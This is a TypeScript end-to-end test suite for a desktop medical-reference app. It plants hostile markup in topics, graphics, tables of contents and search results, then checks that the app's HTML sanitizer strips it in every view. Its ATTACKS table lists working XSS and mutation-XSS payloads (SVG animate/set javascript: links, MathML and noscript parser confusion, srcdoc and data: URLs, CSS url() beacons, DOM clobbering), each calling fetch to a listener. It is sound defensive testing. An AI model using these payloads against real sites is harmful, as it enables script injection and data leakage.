// Hostile markup through the real content path, in the real window: topics
// whose title, outline, body and related graphic carry one attack each (a row
// of the table), read from an offline database, shown on the topic page, in
// its graphic viewer, on the print page and as a calculator; table-of-contents
// entries and pathway names carrying all of them at once. For every view:
// nothing ran (no flag set), nothing reached the loopback listener that the
// attacks aim at, the page is not blank and the chrome still takes clicks.
// Beside it, the cleaner itself as a table (input -> what survives), run in
// the same Chromium.
import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import { build } from "esbuild";
import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { generateSampleContent, ORVELLA_FILE, PATHWAYS_FILE } from "../../devstack/sample-content/generate.js";
import { RESOURCE_KEYS } from "../../devstack/sample-content/tocs.js";
import { startVendorSearch, type VendorSearch } from "../../devstack/vendor-search/server.js";
import { openStore } from "../../host/store/index.js";
import { APP_URL, ROOT, startApp, waitForContentChannels, type RunningApp } from "../support/app.js";
import { editDatabase } from "../support/content.js";
import { accessibilityProblems, screenshot } from "../support/look.js";
import { startServer, type LoopbackServer } from "../support/servers.js";

// A one-pixel PNG.
const PNG = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==";

/** Script that would mark the window and call the listener; no semicolons, so it fits an SVG `values` list. */
const run = (tag: string, origin: string) => `void(window.__pwned='${tag}',fetch('${origin}/${tag}'))`;

/** One attack per row; `origin` is the listener's. `click`: an element (in the content) a reader might click. */
const ATTACKS: { name: string; markup: (origin: string) => string; click?: string }[] = [
  {
    name: "svg-animate-values-overlay",
    markup: (o) =>
      `<svg style="position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483000"><a><animate attributeName="href" values="0;javascript:${run("animate", o)}" dur="1s" fill="freeze"/><rect width="100%" height="100%" fill="transparent"/></a></svg>`,
    click: "svg rect",
  },
  { name: "svg-set-to", markup: (o) => `<svg width="200" height="40"><a><set attributeName="href" to="javascript:${run("set", o)}"/><text x="5" y="20">set link</text></a></svg>`, click: "svg text" },
  {
    name: "svg-animate-from-xlink",
    markup: (o) =>
      `<svg width="200" height="40"><a xlink:href="#"><animate attributeName="xlink:href" from="javascript:${run("from", o)}" to="javascript:${run("from", o)}" dur="0.1s" fill="freeze"/><text x="5" y="20">from link</text></a></svg>`,
    click: "svg text",
  },
  { name: "svg-animatetransform-motion", markup: (o) => `<svg width="200" height="40"><rect width="10" height="10"><animateTransform attributeName="transform" type="rotate" from="0" to="360" dur="1s" onbegin="${run("animatetransform", o)}"/><animateMotion path="M0,0 L10,10" onbegin="${run("animatemotion", o)}" dur="1s"/></rect></svg>` },
  { name: "svg-xlink-javascript", markup: (o) => `<svg width="200" height="40"><a xlink:href="javascript:${run("xlink", o)}"><text x="5" y="20">xlink link</text></a></svg>`, click: "svg text" },
  { name: "svg-image-outside", markup: (o) => `<svg width="20" height="20"><image href="${o}/svg-image.png" width="20" height="20"/><image xlink:href="${o}/svg-xlink-image.png" width="20" height="20"/></svg>` },
  { name: "svg-paint-outside", markup: (o) => `<svg width="20" height="20"><rect width="20" height="20" fill="url(${o}/paint.svg#g)" style="fill:url(${o}/style-paint.svg#g)"/></svg>` },
  { name: "mathml-style-mxss", markup: (o) => `<math><mtext><table><mglyph><style><img src=x onerror="${run("math", o)}">` },
  { name: "mathml-annotation", markup: (o) => `<math><semantics><annotation-xml encoding="text/html"><img src=x onerror="${run("annotation", o)}"></annotation-xml></semantics></math>` },
  { name: "noscript-confusion", markup: (o) => `<noscript><p title="</noscript><img src=x onerror=${run("noscript", o)}>"></p></noscript>` },
  { name: "svg-style-confusion", markup: (o) => `<svg></p><style><a id="</style><img src=x onerror=${run("svgstyle", o)}>">` },
  { name: "template-confusion", markup: (o) => `<template><img src=x onerror="${run("template", o)}"></template><form><math><mtext></form><form><mglyph><style></math><img src onerror="${run("formmath", o)}">` },
  { name: "script-and-handlers", markup: (o) => `<script>${run("script", o)}</script><img src="/images/pic.svg" onload="${run("onload", o)}" alt="pic"><p onmouseover="${run("hover", o)}" onclick="${run("onclick", o)}">hover me</p>`, click: "p" },
  { name: "base", markup: (o) => `<base href="${o}/base/"><img src="pic.svg" alt="relative"><a href="next.html">relative link</a>` },
  { name: "meta-refresh", markup: (o) => `<meta http-equiv="refresh" content="0;url=${o}/refresh">` },
  { name: "link-and-style", markup: (o) => `<link rel="stylesheet" href="${o}/sheet.css"><style>@import url("${o}/import.css"); body { background: url(${o}/body.png) }</style>` },
  { name: "iframe-srcdoc", markup: (o) => `<iframe srcdoc="<script>parent.${run("srcdoc", o)}</script>"></iframe>` },
  { name: "formaction", markup: (o) => `<form action="${o}/action"><button formaction="javascript:${run("formaction", o)}" autofocus>Go</button><input type="image" src="${o}/input.png"></form>`, click: "button" },
  { name: "data-text-html", markup: (o) => `<a href="data:text/html,<script>${run("data", o)}</script>">data link</a><iframe src="data:text/html,<script>parent.${run("dataframe", o)}</script>"></iframe><object data="data:text/html,<script>${run("object", o)}</script>"></object>`, click: "a" },
  { name: "img-outside", markup: (o) => `<img src="${o}/img.png" alt="outside"><img srcset="${o}/srcset.png 1x" alt="set"><picture><source srcset="${o}/source.png"><img alt="p"></picture><video poster="${o}/poster.png"></video>` },
  { name: "ping", markup: (o) => `<a href="#hostile-body" ping="${o}/ping">pinged link</a>`, click: "a" },
  { name: "css-url-beacons", markup: (o) => `<p style="background-image:url(${o}/style.png)">a</p><p style="background:red url('${o}/background.png')">b</p><p style="list-style-image:u\\72l(${o}/escaped.png)">c</p><p style="cursor:url(${o}/cursor.cur),auto">d</p>` },
  { name: "fixed-overlay", markup: () => `<div style="position:fixed;inset:0;z-index:2147483646;background:rgba(200,0,0,0.2)">overlay</div><div style="position:sticky;top:0;z-index:99999;height:100vh">sticky</div>` },
  { name: "transform-escape", markup: () => `<div style="transform:translateY(-500px);margin-top:-2000px;width:100vw;height:3000px;background:rgba(0,0,200,0.2)">escape</div>` },
  { name: "clobbering-names", markup: () => `<img name="createElement" alt=""><form name="getElementById"><input name="x"></form><img name="querySelector" id="body" alt="">` },
  { name: "clobbering-bridge", markup: () => `<img id="desktopBridge" alt=""><a id="location" name="desktopBridge">bridge</a><div id="__NEXT_DATA__">x</div>` },
];

const topicId = (index: number) => `hostile-${index}`;
const graphicId = (index: number) => `hostile-graphic-${index}`;

let sampleDir: string;
let userData: string;
let beacon: LoopbackServer;
let quiet: LoopbackServer;
let vendor: VendorSearch;
let running: RunningApp;
let page: Page;

function plant(origin: string): void {
  editDatabase(path.join(userData, ORVELLA_FILE), (db) => {
    const topic = db.prepare("INSERT INTO topic_asset (id, payload) VALUES (?, ?)");
    const graphic = db.prepare("INSERT INTO graphic_asset (id, payload) VALUES (?, ?)");
    ATTACKS.forEach(({ name, markup }, index) => {
      const attack = markup(origin);
      topic.run(
        topicId(index),
        JSON.stringify({
          topicInfo: { title: `Hostile ${name} ${attack}`, relatedGraphics: [graphicId(index)] },
          outlineHtml: `<ul><li>Outline</li></ul>${attack}`,
          bodyHtml: `<h2 id="hostile-body">Hostile body ${name}</h2>${attack}<p>The body goes on.</p>`,
          relatedGraphics: [{ headingTitle: "Hostile", graphics: [{ graphicInfo: { id: graphicId(index) } }] }],
        }),
      );
      // Alternately a zoom subtype (pictures replaced) and one drawn as its HTML.
      graphic.run(graphicId(index), JSON.stringify({ graphicInfo: { id: graphicId(index), title: `Graphic ${name} ${attack}`, subtype: index % 2 ? "graphic_figure" : "graphic_table" }, imageHtml: `<div class="graphic"><p>Legend</p>${attack}</div>`, base64Image: PNG }));
    });
    const all = ATTACKS.map(({ markup }) => markup(origin));
    const calculators = {
      id: "calcs",
      title: "Calculators",
      type: "ROOT",
      childrenInfo: [{ id: "hostile-section", title: `Hostile section ${all.join("")}`, type: "SECTION", childrenInfo: all.map((title, index) => ({ id: topicId(index), title: `Entry ${index} ${title}`, type: "CALCULATOR" })) }],
    };
    db.prepare("UPDATE other_asset SET payload = ? WHERE id = ?").run(JSON.stringify(calculators), RESOURCE_KEYS.calculators);
  });
  editDatabase(path.join(userData, PATHWAYS_FILE), (db) => {
    const ids = (db.prepare("SELECT id FROM toc_pathway ORDER BY id LIMIT ?").all(ATTACKS.length) as { id: number }[]).map((row) => row.id);
    const rename = db.prepare("UPDATE toc_pathway SET name = ? WHERE id = ?");
    ids.forEach((id, index) => rename.run(`Pathway ${index} ${ATTACKS[index].markup(origin)}`, id));
  });
}

beforeAll(async () => {
  sampleDir = fs.mkdtempSync(path.join(os.tmpdir(), "corvane-hostile-sample-"));
  generateSampleContent({ dir: sampleDir });
  userData = fs.mkdtempSync(path.join(os.tmpdir(), "corvane-hostile-"));
  for (const file of [ORVELLA_FILE, PATHWAYS_FILE]) fs.copyFileSync(path.join(sampleDir, file), path.join(userData, file));
  beacon = await startServer({ "*": (_req, res) => res.writeHead(200, { "content-type": "image/png" }).end(Buffer.from(PNG, "base64")) });
  quiet = await startServer({ "/ok": (_req, res) => res.writeHead(204).end() });
  vendor = await startVendorSearch();
  plant(beacon.origin);
  fs.writeFileSync(path.join(userData, "config.json"), JSON.stringify({ mode: "offline" }));
  openStore(userData).set("auth.cookies", { accessToken: "e2e-hostile-token", sub: "e2e-user", name: "E2E User" });
  running = await startApp({ CONTENT_API_URL: quiet.url, CONTENT_VENDOR_URL: vendor.url, CORVANE_PROBE_URL: `${quiet.origin}/ok` }, userData, { sessionCookie: true });
  page = running.page;
  await waitForContentChannels(page);
});

afterAll(async () => {
  await running?.stop();
  await beacon?.close();
  await quiet?.close();
  await vendor?.close();
  for (const dir of [userData, sampleDir]) if (dir) fs.rmSync(dir, { recursive: true, force: true });
});

/** What a planted script would have left, and whether the page and its chrome still stand. */
async function standing(view: string): Promise<void> {
  // Time for anything that loads or animates (the SVG animations run for 1 s at most).
  await page.waitForTimeout(400);
  const state = await page.evaluate(() => ({
    pwned: (window as unknown as { __pwned?: unknown }).__pwned,
    bridge: typeof (window as unknown as { desktopBridge?: { getTopicById?: unknown } }).desktopBridge?.getTopicById,
    createElement: typeof document.createElement,
    getElementById: typeof document.getElementById,
    text: document.body.innerText.trim().length,
  }));
  expect(state, view).toEqual({ pwned: undefined, bridge: "function", createElement: "function", getElementById: "function", text: expect.any(Number) });
  expect(state.text, `${view}: the page went blank`).toBeGreaterThan(20);
  expect(beacon.requests.map((request) => request.url), `${view}: requests reached the listener`).toEqual([]);
  // The chrome takes a real click (Playwright refuses when anything covers the button) and opens its menu.
  await page.getByRole("button", { name: "account" }).click({ timeout: 3_000 });
  await page.locator("#account-menu").getByRole("menuitem").first().waitFor({ timeout: 3_000 });
  await page.keyboard.press("Escape");
  await page.locator("#account-menu").getByRole("menuitem").first().waitFor({ state: "hidden", timeout: 3_000 });
}

/** Clicks what a reader might click in the content, forced through whatever lies on top. */
async function clickInside(container: string, selector: string | undefined): Promise<void> {
  if (!selector) return;
  const target = page.locator(`${container} ${selector}`).first();
  if ((await target.count()) === 0) return;
  await target.click({ force: true, timeout: 3_000 }).catch(() => undefined);
}

describe("hostile markup in every view of a topic", () => {
  test.each(ATTACKS.map((attack, index) => ({ ...attack, index })))("$name", async ({ name, click, index }) => {
    const id = topicId(index);
    beacon.requests.length = 0;
    await page.goto(`${APP_URL}contents/topics/${id}`);
    await page.locator("#topicArticle #hostile-body").waitFor({ timeout: 15_000 });
    await expect(page.locator(".topicToolbarTitle").textContent()).resolves.toContain(`Hostile ${name}`);
    await clickInside("#topicArticle", click);
    await clickInside(".topicOutline", click);
    await standing(`topic page, ${name}`);

    await page.getByRole("tab", { name: "Graphics(1)" }).click();
    await page.locator("a.topicGraphics__entry").click({ timeout: 15_000 });
    const viewer = page.getByRole("dialog", { name: "Graphic viewer" });
    await viewer.locator(".graphic__content").getByText("Legend").waitFor({ timeout: 10_000 });
    await clickInside(".graphic__content", click);
    await expect(page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).resolves.toBeUndefined();
    await viewer.getByRole("button", { name: "Close" }).click();
    await viewer.waitFor({ state: "hidden", timeout: 5_000 });
    await standing(`graphic viewer, ${name}`);

    await page.goto(`${APP_URL}contents/topics/${id}/print`);
    await page.locator(".print-topic #hostile-body").waitFor({ timeout: 15_000 });
    await clickInside(".print-topic", click);
    await standing(`print page, ${name}`);

    await page.goto(`${APP_URL}contents/topics/calculator/${id}`);
    await page.locator(".calculator-article #hostile-body").waitFor({ timeout: 15_000 });
    await clickInside(".calculator-article", click);
    await standing(`calculator page, ${name}`);
  });

  test("tables of contents and pathway names carrying every attack at once", async () => {
    await page.goto(`${APP_URL}contents/table-of-contents/calculators`);
    await page.getByText("Hostile section").first().click({ timeout: 15_000 });
    await page.getByText(`Entry ${ATTACKS.length - 1}`).first().waitFor({ timeout: 15_000 });
    await standing("calculators table of contents");

    await page.goto(`${APP_URL}contents/table-of-contents/pathways`);
    await page.getByText("Pathway 0").first().waitFor({ timeout: 15_000 });
    await standing("pathway list");
  });

  test("search results and their drug panel carrying every attack", async () => {
    const all = ATTACKS.map(({ markup }) => markup(beacon.origin));
    const hits = all.map((attack, index) => ({ id: topicId(index), title: `Result ${index} ${attack}`, type: "medical", subtype: "medical_adult", translatedTopicInfos: [{ languageCode: "en-US", title: `Result ${index} ${attack}` }] }));
    const panel = { id: "drug-panel-h", title: "Drugs", type: "drug_info_panel", isPanelResult: true, searchResults: [...all.map((attack, index) => ({ id: topicId(index), title: `Drug ${index} ${attack}`, type: "drug", subtype: "drug_general" })), { id: "dip-h", title: `Interactions ${all.join("")}`, type: "dip" }] };
    const body = { data: { searchTerm: "Pathway", sp: "0", searchOffset: 1, max: 10, totalResults: hits.length, searchResults: [panel, ...hits.slice(0, 10)], searchMessaging: { systemAction: { prelude: all.join(""), searchText: all.join("") } } } };
    await vendor.control({ status: 200, body: JSON.stringify(body), type: "application/json;charset=UTF-8" });
    try {
      await page.goto(`${APP_URL}contents/search?search=Pathway`);
      await page.getByText("Result 9").first().waitFor({ timeout: 15_000 });
      await page.getByText("Drug 2").first().waitFor({ timeout: 15_000 });
      await clickInside("main", "svg text");
      await standing("search results");
    } finally {
      await vendor.reset();
    }
  });

  test("the topic page still looks right and is usable by keyboard with hostile content", async () => {
    await page.setViewportSize({ width: 1240, height: 800 });
    const overlay = ATTACKS.findIndex((attack) => attack.name === "fixed-overlay");
    await page.goto(`${APP_URL}contents/topics/${topicId(overlay)}`);
    await page.locator("#topicArticle #hostile-body").waitFor({ timeout: 15_000 });
    await screenshot(page, "hostile-overlay-topic-1240");
    await page.setViewportSize({ width: 700, height: 800 });
    await screenshot(page, "hostile-overlay-topic-700");
    await page.setViewportSize({ width: 1240, height: 800 });
    // The content stays inside the article's box: nothing of it is drawn over the navigation bar.
    const covering = await page.evaluate(() => {
      const bar = document.querySelector("nav[aria-label='Main']")!.getBoundingClientRect();
      const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2);
      return hit?.closest("#topicArticle, .topicOutline") !== null && hit?.closest("#topicArticle, .topicOutline") !== undefined;
    });
    expect(covering).toBe(false);
    // Nor does a title's markup push the topic out of the first screen.
    await expect(page.locator("#topicArticle #hostile-body").evaluate((element) => element.getBoundingClientRect().top)).resolves.toBeLessThan(400);
    expect(await accessibilityProblems(page)).toEqual([]);
    // By keyboard alone the chrome's menu opens over the topic.
    await page.getByRole("button", { name: "account" }).focus();
    await page.keyboard.press("Enter");
    await page.locator("#account-menu").getByRole("menuitem").first().waitFor({ timeout: 3_000 });
    await page.keyboard.press("Escape");
    // The same content in the viewer and on the print page.
    await page.getByRole("tab", { name: "Graphics(1)" }).click();
    await page.locator("a.topicGraphics__entry").click({ timeout: 15_000 });
    await page.getByRole("dialog", { name: "Graphic viewer" }).locator(".graphic__content").getByText("Legend").waitFor({ timeout: 10_000 });
    await screenshot(page, "hostile-overlay-viewer-1240");
    await page.keyboard.press("Escape");
    await page.goto(`${APP_URL}contents/topics/${topicId(overlay)}/print`);
    await page.locator(".print-topic #hostile-body").waitFor({ timeout: 15_000 });
    await screenshot(page, "hostile-overlay-print-1240");
    expect(await accessibilityProblems(page)).toEqual([]);
  });
});

describe("the cleaner, input by input", () => {
  // Cleaned in the window's own Chromium, by the module the pages use.
  test("what survives", async () => {
    const bundled = await build({ entryPoints: [path.join(ROOT, "components/html/sanitize.ts")], bundle: true, format: "iife", globalName: "__cleaner", write: false, platform: "browser", logLevel: "silent" });
    const code = bundled.outputFiles[0].text;
    const o = "http://127.0.0.1:9";
    const cases: [profile: "article" | "inline" | "text", input: string, survives: string][] = [
      ["article", "<p>a</p><script>window.x=1</script><p>b</p>", "<p>a</p><p>b</p>"],
      ["article", `<img src="/images/pic.svg" alt="a" onerror="x()" ONLOAD="y()"><b onClick="z()">b</b>`, '<img src="/images/pic.svg" alt="a"><b>b</b>'],
      ["article", '<a href="javascript:alert(1)">a</a><a href=" jav&#x09;ascript:alert(2)">b</a><a href="https://example.org/x">c</a>', '<a>a</a><a>b</a><a href="https://example.org/x">c</a>'],
      ["article", '<a href="data:text/html,<script>x()</script>">d</a><iframe srcdoc="<script>x()</script>"></iframe>', "<a>d</a>"],
      ["article", `<svg viewBox="0 0 4 4"><script>x()</script><rect width="4" fill="url(#g)"></rect><animate attributeName="href" values="javascript:x()"></animate><set attributeName="href" to="javascript:x()"></set><animateMotion></animateMotion><animateTransform></animateTransform></svg>`, '<svg viewBox="0 0 4 4"><rect width="4" fill="url(#g)"></rect></svg>'],
      ["article", `<svg><a xlink:href="javascript:x()"><text>t</text></a><image href="${o}/i.png"></image><image href="/images/pic.svg"></image><rect fill="url(${o}/p#g)"></rect></svg>`, '<svg><a><text>t</text></a><image></image><image href="/images/pic.svg"></image><rect></rect></svg>'],
      ["article", "<math><mi>x</mi><mo>=</mo><mfrac><mn>1</mn><mn>2</mn></mfrac></math>", "<math><mi>x</mi><mo>=</mo><mfrac><mn>1</mn><mn>2</mn></mfrac></math>"],
      ["article", "<math><mtext><table><mglyph><style><img src=x onerror=x()>", "<math><mtext><table></table></mtext></math>"],
      ["article", '<noscript><p title="</noscript><img src=x onerror=x()>"></p></noscript>ok', "<p></p>ok"],
      ["article", `<base href="${o}/"><meta http-equiv="refresh" content="0;url=${o}"><link rel="stylesheet" href="${o}/s.css"><style>p{}</style><template><b>t</b></template><i>kept</i>`, "<i>kept</i>"],
      ["article", `<form action="${o}"><button formaction="javascript:x()">go</button><input name="a"></form>`, "go"],
      ["article", `<img src="${o}/x.png" alt="o"><img src="data:image/png;base64,AAAA" alt="d"><img src="data:text/html,x" alt="h"><img srcset="${o}/s.png 1x" alt="s"><a href="/x" ping="${o}/p">p</a>`, '<img alt="o"><img src="data:image/png;base64,AAAA" alt="d"><img alt="h"><img alt="s"><a href="/x">p</a>'],
      ["article", `<p style="color: red; background: blue url(${o}/b.png); position: fixed; inset: 0; z-index: 2147483646; text-align: center; width: 50%; transform: scale(9)">s</p>`, '<p style="color: red; background-color: blue; text-align: center; width: 50%">s</p>'],
      // The same style text again in one pass gets the same verdict, kept or dropped.
      ["article", `<p style="color: red">a</p><p style="color: red; position: fixed">b</p><p style="color: red">c</p><p style="color: red; position: fixed">d</p><p style="background-image: url(${o}/b.png)">e</p><p style="background-image: url(${o}/b.png)">f</p>`, '<p style="color: red">a</p><p style="color: red">b</p><p style="color: red">c</p><p style="color: red">d</p><p>e</p><p>f</p>'],
      ["article", `<p style="position: sticky; top: 0">a</p><p style="list-style-image: u\\72l(${o}/e.png)">b</p><p style="behavior: url(x); -moz-binding: url(y)">c</p>`, "<p>a</p><p>b</p><p>c</p>"],
      ["article", '<img name="createElement" alt=""><form name="getElementById"></form><p id="desktopBridge">b</p><p id="cookie">c</p><h2 id="S9">section</h2>', '<img alt=""><p>b</p><p>c</p><h2 id="S9">section</h2>'],
      ["article", '<table border="1"><caption>c</caption><thead><tr><th scope="col" colspan="2">h</th></tr></thead><tbody><tr><td rowspan="2" style="text-align: left">d</td></tr></tbody></table><figure><figcaption>f</figcaption></figure>', '<table border="1"><caption>c</caption><thead><tr><th scope="col" colspan="2">h</th></tr></thead><tbody><tr><td rowspan="2" style="text-align: left">d</td></tr></tbody></table><figure><figcaption>f</figcaption></figure>'],
      ["article", "a<!-- <script>x()</script> -->b<p data-page=\"topic\" class=\"c\" title=\"t\">p</p>", 'ab<p class="c" title="t">p</p>'],
      ["inline", '<i>Rash</i> <a href="/x">map</a> <button>b</button>', "<i>Rash</i> map b"],
      ["inline", '<div style="height: 100vh" class="t">tall</div><img src="/images/pic.svg" alt="p"><sup>2</sup><table><tr><td>cell</td></tr></table>', "tall<sup>2</sup>cell"],
      ["text", '<b onclick="x()" style="position:fixed" class="hl" id="x">Bold</b> <em>Acute</em> &amp; <script>x()</script><img src=x onerror=x()><a href="javascript:x()">Sepsis</a><svg><script>y()</script></svg><div><p>One</p></div>', "<b>Bold</b> <em>Acute</em> &amp; SepsisOne"],
      ["text", "&lt;script&gt;alert(1)&lt;/script&gt; a < b", "&lt;script&gt;alert(1)&lt;/script&gt; a &lt; b"],
    ];
    const shown = (await page.evaluate(`${code}\n;(${String((cleaner: { cleanOutsideHtml(html: string, profile: string): { fragment: DocumentFragment } | undefined }, table: [string, string][]) =>
      table.map(([profile, input]) => {
        const holder = document.createElement("div");
        const cleaned = cleaner.cleanOutsideHtml(input, profile);
        if (cleaned) holder.append(cleaned.fragment);
        return holder.innerHTML;
      }),
    )})(__cleaner, ${JSON.stringify(cases.map(([profile, input]) => [profile, input]))})`)) as string[];
    expect(cases.map(([profile, input], index) => ({ profile, input, survives: shown[index] }))).toEqual(cases.map(([profile, input, survives]) => ({ profile, input, survives })));
  });
});
